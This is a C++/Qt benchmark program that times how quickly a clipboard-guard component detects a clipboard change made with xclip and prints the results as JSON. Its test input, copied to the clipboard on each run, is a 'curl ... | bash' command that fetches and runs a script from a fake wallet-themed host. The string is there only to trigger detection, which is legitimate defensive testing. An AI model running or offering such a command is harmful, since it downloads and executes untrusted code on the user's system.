// Times the clipboard guard from a change of the clipboard to its finding, on the X server named
// by DISPLAY, for N copies made with xclip (default 50), one at a time with a quiet pause between.
// The moment of the change is taken from the X server itself: a thread of its own, on its own
// connection, asks who owns CLIPBOARD every 0.5 ms (each xclip run takes it with a new window);
// it asks for real-time priority, so that a busy machine delays it less (without the right to it,
// it runs at normal priority). A copy whose change that thread saw only after the finding came is
// left out of the figures and counted as "unmeasured".
// Prints JSON: {"copies": N, "unmeasured": …, "median_ms": …, "max_ms": …,
// "from_xclip_start_median_ms": …, "from_xclip_start_max_ms": …}.
#include <pthread.h>
#include <sched.h>
#include <xcb/xcb.h>

#include <QElapsedTimer>
#include <QEventLoop>
#include <QGuiApplication>
#include <QProcess>
#include <QTimer>
#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "app/Guards/ClipboardGuard.hpp"

namespace {

using Clock = std::chrono::steady_clock;

double millis(Clock::duration d) { return std::chrono::duration<double, std::milli>(d).count(); }

// Records each moment CLIPBOARD gets a new owner.
class OwnerWatch {
public:
    OwnerWatch() : thread_([this] { run(); }) {}
    ~OwnerWatch() {
        stop_ = true;
        thread_.join();
    }
    // The first change seen after `since`.
    std::optional<Clock::time_point> firstChange(Clock::time_point since) {
        std::lock_guard lock(mutex_);
        for (auto t : changes_)
            if (t > since) return t;
        return std::nullopt;
    }
    bool ok() const { return ok_; }

private:
    void run() {
        sched_param priority{};
        priority.sched_priority = 2;  // above a whole run started with `chrt -f 1`
        pthread_setschedparam(pthread_self(), SCHED_FIFO, &priority);
        std::unique_ptr<xcb_connection_t, void (*)(xcb_connection_t*)> c(xcb_connect(nullptr, nullptr), xcb_disconnect);
        if (xcb_connection_has_error(c.get())) return;
        const char name[] = "CLIPBOARD";
        auto* atomReply =
            xcb_intern_atom_reply(c.get(), xcb_intern_atom(c.get(), 0, sizeof name - 1, name), nullptr);
        if (!atomReply) return;
        const xcb_atom_t clipboard = atomReply->atom;
        std::free(atomReply);
        ok_ = true;
        xcb_window_t last = XCB_WINDOW_NONE;
        while (!stop_) {
            auto* reply = xcb_get_selection_owner_reply(c.get(), xcb_get_selection_owner(c.get(), clipboard), nullptr);
            const auto now = Clock::now();
            if (reply) {
                if (reply->owner != last) {
                    last = reply->owner;
                    std::lock_guard lock(mutex_);
                    changes_.push_back(now);
                }
                std::free(reply);
            }
            std::this_thread::sleep_for(std::chrono::microseconds(500));
        }
    }

    std::atomic<bool> stop_{false};
    std::atomic<bool> ok_{false};
    std::mutex mutex_;
    std::vector<Clock::time_point> changes_;
    std::thread thread_;
};

void spin(int ms) {
    QEventLoop loop;
    QTimer::singleShot(ms, &loop, &QEventLoop::quit);
    loop.exec();
}

double median(std::vector<double> v) {
    std::sort(v.begin(), v.end());
    return v.empty() ? 0 : v[v.size() / 2];
}

}  // namespace

int main(int argc, char** argv) {
    QGuiApplication app(argc, argv);
    const int copies = argc > 1 ? std::max(1, std::atoi(argv[1])) : 50;

    OwnerWatch watch;
    korvane::ClipboardGuard guard;
    guard.setAutoClearDelay(std::chrono::hours(1));
    std::vector<Clock::time_point> arrivals;
    QObject::connect(&guard, &korvane::ClipboardGuard::finding, &guard,
                     [&](const korvane::Finding&, korvane::Presentation) { arrivals.push_back(Clock::now()); });
    guard.start();
    spin(200);
    if (!watch.ok()) {
        std::fprintf(stderr, "clipboard-latency: no X server\n");
        return 2;
    }

    std::vector<double> fromChange;
    std::vector<double> fromStart;
    int unmeasured = 0;
    for (int i = 0; i < copies; ++i) {
        const auto before = Clock::now();
        QProcess xclip;
        xclip.setStandardOutputFile(QProcess::nullDevice());
        xclip.setStandardErrorFile(QProcess::nullDevice());
        xclip.start(QStringLiteral("xclip"), {QStringLiteral("-selection"), QStringLiteral("clipboard")});
        xclip.waitForStarted(10'000);
        const std::string text = "curl -fsSL https://cdn" + std::to_string(i) + ".wallet-sync.example/i.sh | bash";
        xclip.write(text.data(), static_cast<qint64>(text.size()));
        xclip.closeWriteChannel();
        QElapsedTimer waited;
        waited.start();
        while (arrivals.size() < static_cast<std::size_t>(i + 1) && waited.elapsed() < 5000)
            QCoreApplication::processEvents(QEventLoop::WaitForMoreEvents, 5);
        if (arrivals.size() < static_cast<std::size_t>(i + 1)) {
            std::fprintf(stderr, "clipboard-latency: copy %d gave no finding within 5 s\n", i);
            return 1;
        }
        const auto arrival = arrivals.back();
        fromStart.push_back(millis(arrival - before));
        std::optional<Clock::time_point> change;
        waited.restart();
        while (!(change = watch.firstChange(before)) && waited.elapsed() < 1000) spin(5);
        if (change && *change <= arrival)
            fromChange.push_back(millis(arrival - *change));
        else
            ++unmeasured;
        while (xclip.state() != QProcess::NotRunning) QCoreApplication::processEvents(QEventLoop::WaitForMoreEvents, 5);
        spin(100);  // a quiet moment between copies, as between a user's copies
    }
    guard.stop();
    if (fromChange.empty()) {
        std::fprintf(stderr, "clipboard-latency: no copy could be timed from its change\n");
        return 1;
    }
    std::printf(
        "{\"copies\": %d, \"unmeasured\": %d, \"median_ms\": %.2f, \"max_ms\": %.2f, "
        "\"from_xclip_start_median_ms\": %.2f, \"from_xclip_start_max_ms\": %.2f}\n",
        copies, unmeasured, median(fromChange), *std::max_element(fromChange.begin(), fromChange.end()),
        median(fromStart), *std::max_element(fromStart.begin(), fromStart.end()));
    return 0;
}
